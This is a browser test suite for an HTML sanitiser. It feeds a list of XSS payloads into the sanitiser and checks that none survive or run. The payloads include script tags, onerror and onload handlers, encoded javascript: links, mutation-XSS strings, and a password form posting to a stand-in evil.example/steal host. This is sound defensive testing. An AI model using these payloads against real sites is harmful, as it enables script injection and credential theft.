// The sanitiser runs in Chromium: happy-dom's tree walking is not faithful enough for DOMPurify
// (it keeps <script> and drops <p>), so a result there would prove nothing.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { fileURLToPath } from 'node:url'
import { build } from 'vite'
import type { Browser, Page } from 'playwright-core'
import { launchChromium } from './chromium'
import { corpus } from './hostileHtml'

let browser: Browser
let page: Page

beforeAll(async () => {
  const out = await build({
    configFile: false,
    logLevel: 'silent',
    resolve: { alias: { '@': fileURLToPath(new URL('../src', import.meta.url)) } },
    build: {
      write: false,
      minify: false,
      lib: { entry: fileURLToPath(new URL('../src/utils/sanitize.ts', import.meta.url)), formats: ['iife'], name: 'Sanitize' },
    },
  })
  const code = (Array.isArray(out) ? out[0] : (out as { output: { code?: string }[] })).output[0].code as string
  browser = await launchChromium()
  page = await browser.newPage()
  await page.route('**/*', (route) => route.abort())
  await page.setContent('<!doctype html><html><body></body></html>')
  await page.addScriptTag({ content: code })
  await page.evaluate(() => {
    const w = window as unknown as { hits: number; alert: () => void; confirm: () => void; prompt: () => void }
    w.hits = 0
    w.alert = w.confirm = w.prompt = () => void w.hits++
  })
}, 60_000)

afterAll(async () => {
  await browser?.close()
})

type Cleaned = { html: string; dangers: string[] }

/** Cleans the markup in the browser and lists what in it could run code or take the page over. */
function clean(html: string, lazyImages = false): Promise<Cleaned> {
  return page.evaluate(
    ([html, lazyImages]) => {
      const S = (window as unknown as { Sanitize: { sanitizeHtml: (h: unknown, o?: { lazyImages?: boolean }) => string } }).Sanitize
      const out = S.sanitizeHtml(html, { lazyImages })
      const doc = new DOMParser().parseFromString(`<div id="box">${out}</div>`, 'text/html')
      const dangers: string[] = []
      const tags =
        'script, style, iframe, frame, frameset, object, embed, form, input, button, textarea, link, meta, base, svg, math, template, noscript'
      for (const el of doc.body.querySelectorAll(tags)) dangers.push(`<${el.tagName.toLowerCase()}>`)
      for (const el of doc.body.querySelectorAll('*')) {
        for (const attr of Array.from(el.attributes)) {
          const name = attr.name.toLowerCase()
          // Browsers ignore control characters and spaces inside a scheme.
          // eslint-disable-next-line no-control-regex
          const value = attr.value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
          if (name.startsWith('on')) dangers.push(`${name} on <${el.tagName.toLowerCase()}>`)
          if (
            ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcdoc'].includes(name) &&
            /^(javascript|vbscript|data:text\/html)/.test(value)
          )
            dangers.push(`${name}=${attr.value}`)
          if (name === 'http-equiv') dangers.push('http-equiv')
        }
        if (el.tagName === 'A' || el.tagName === 'AREA') {
          if (el.hasAttribute('href') && el.getAttribute('target') !== '_blank') dangers.push(`link target ${el.getAttribute('target')}`)
          if (el.hasAttribute('href') && !/\bnoopener\b/.test(el.getAttribute('rel') ?? '')) dangers.push('link without noopener')
        }
      }
      // Also render it live: a surviving handler would call alert.
      const live = document.createElement('div')
      live.innerHTML = out
      document.body.appendChild(live)
      return { html: out, dangers }
    },
    [html, lazyImages] as const,
  )
}

const payloads: [string, string][] = [
  ['script tag', '<p>hi</p><script>alert(1)</script>'],
  ['script in upper case with src', '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>'],
  ['img onerror', '<img src=x onerror="alert(1)">'],
  ['svg onload', '<svg onload=alert(1)><circle r=5 /></svg>'],
  ['svg with script', '<svg><script>alert(1)</script></svg>'],
  ['javascript: link', '<a href="javascript:alert(1)">点我</a>'],
  ['mixed-case link', '<a href="JaVaScRiPt:alert(1)">点我</a>'],
  ['entity-encoded colon', '<a href="javascript&#58;alert(1)">点我</a>'],
  ['entity-encoded letters', '<a href="&#106;avascript:alert(1)">点我</a>'],
  ['control characters in the scheme', '<a href=" java\tscript:alert(1)">点我</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">点我</a>'],
  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>'],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['form', '<form action="https://evil.example/steal"><input name=p type=password><button>登录</button></form>'],
  ['formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ['style element', '<style>body{display:none}</style><p>正文</p>'],
  ['object', '<object data="https://evil.example/x.swf"></object>'],
  ['embed', '<embed src="https://evil.example/x.swf">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['base', '<base href="https://evil.example/">'],
  ['link target _self', '<a href="https://example.com" target=_self>外链</a>'],
  ['link target _top with rel opener', '<a href="https://example.com" target="_top" rel="opener">外链</a>'],
  ['image map area', '<map name=m><area shape=rect coords=0,0,9,9 href="https://example.com" target=_self></map>'],
  ['details ontoggle', '<details open ontoggle=alert(1)>'],
  ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['tag text inside an attribute', '<img src="https://ok.example/a.png" title="<img src=x onerror=alert(1) x=">'],
  ...corpus.map((c): [string, string] => [c.name, c.html]),
]

describe('sanitizeHtml in the browser', () => {
  it.each(payloads)('%s: nothing dangerous survives', async (_, payload) => {
    for (const lazy of [false, true]) {
      const r = await clean(payload, lazy)
      expect(r.dangers, `${lazy ? 'lazy' : 'eager'}: ${r.html}`).toEqual([])
    }
  })

  it('nothing of it ever ran', async () => {
    // A broken image reports its error in the task that marks it complete; toggles and the like
    // follow in tasks of their own, before the frames after them.
    await page.waitForFunction(() => [...document.images].every((i) => i.complete))
    await page.evaluate(() => new Promise((r) => setTimeout(() => requestAnimationFrame(() => requestAnimationFrame(r)))))
    expect(await page.evaluate(() => (window as unknown as { hits: number }).hits)).toBe(0)
  })

  it('a link keeps its address and opens outside the app', async () => {
    const r = await clean('<a href="https://example.com/a?b=1" target="_self">外链</a>')
    expect(r.html).toMatch(/href="https:\/\/example\.com\/a\?b=1"/)
    expect(r.html).toMatch(/target="_blank"/)
    expect(r.html).toMatch(/rel="[^"]*\bnoopener\b[^"]*"/)
  })

  it('keeps harmless markup', async () => {
    const html =
      '<p style="text-indent: 2em; line-height: 1.8">第一段<strong>重点</strong></p>' +
      '<img src="https://cdn.example.com/a.png" alt="图"><ul><li>一</li></ul><a href="mailto:a@example.com">邮件</a>'
    const r = await clean(html)
    expect(r.html).toContain('<p style="text-indent: 2em; line-height: 1.8">第一段<strong>重点</strong></p>')
    expect(r.html).toContain('<img src="https://cdn.example.com/a.png" alt="图">')
    expect(r.html).toContain('<ul><li>一</li></ul>')
    expect(r.html).toContain('href="mailto:a@example.com"')
  })

  // Through the browser's own CSS parser: shorthands arrive as longhands, escapes resolved.
  it.each([
    ['text-indent:2em;line-height:1.8', 'text-indent: 2em; line-height: 1.8'],
    ['margin:0 0 10px;font-weight:600', 'margin-top: 0px; margin-right: 0px; margin-bottom: 10px; margin-left: 0px; font-weight: 600'],
    ['color:#c00 !important;background:#fff', 'background-color: rgb(255, 255, 255); color: rgb(204, 0, 0)'],
    ['font-size:14pt;text-decoration:underline', 'font-size: 14pt; text-decoration-line: underline'],
    ['posit\\69 on:fixed;inset:0;color:red', 'color: red'],
    ['position:fixed;inset:0;z-index:9999', null],
    ['transform:translateY(-300px);margin-top:-400px;text-indent:-9999px', null],
    ['margin-top:calc(-1 * 400px);width:var(--x)', null],
    ['background:url(https://evil.example/bg.png);padding-left:5000px;font-size:400px', null],
    ['display:flex;white-space:nowrap;min-width:2000px', null],
  ])('style %j is kept as %j', async (style, kept) => {
    const { html } = await clean(`<p style="${style}">x</p>`)
    expect(html).toBe(kept === null ? '<p>x</p>' : `<p style="${kept}">x</p>`)
  })

  it('drops classes and popovers, prefixes ids and names, and bounds old spacing attributes', async () => {
    const { html } = await clean(
      '<div class="van-overlay" id="app" popover>x</div><a name="top">y</a>' +
        '<table border="1" cellpadding="500" cellspacing="4"><tbody><tr><td nowrap="">z</td></tr></tbody></table>',
    )
    expect(html).toBe(
      '<div id="user-content-app">x</div><a name="user-content-top">y</a>' +
        '<table border="1" cellspacing="4"><tbody><tr><td>z</td></tr></tbody></table>',
    )
  })

  it('lazy images get loading="lazy", and only then; text that looks like a tag is left alone', async () => {
    expect((await clean('<img src="https://a.example/x.png">', true)).html).toContain('loading="lazy"')
    expect((await clean('<img src="https://a.example/x.png">', false)).html).not.toContain('loading')
    expect((await clean('<p title="<img src=x>">&lt;img src=y&gt;</p>', true)).html).not.toContain('loading')
  })

  it.each([[''], [null], [42]])('%j gives the empty text', async (value) => {
    const out = await page.evaluate(
      (v) => (window as unknown as { Sanitize: { sanitizeHtml: (h: unknown) => string } }).Sanitize.sanitizeHtml(v),
      value,
    )
    expect(out).toBe('')
  })
})
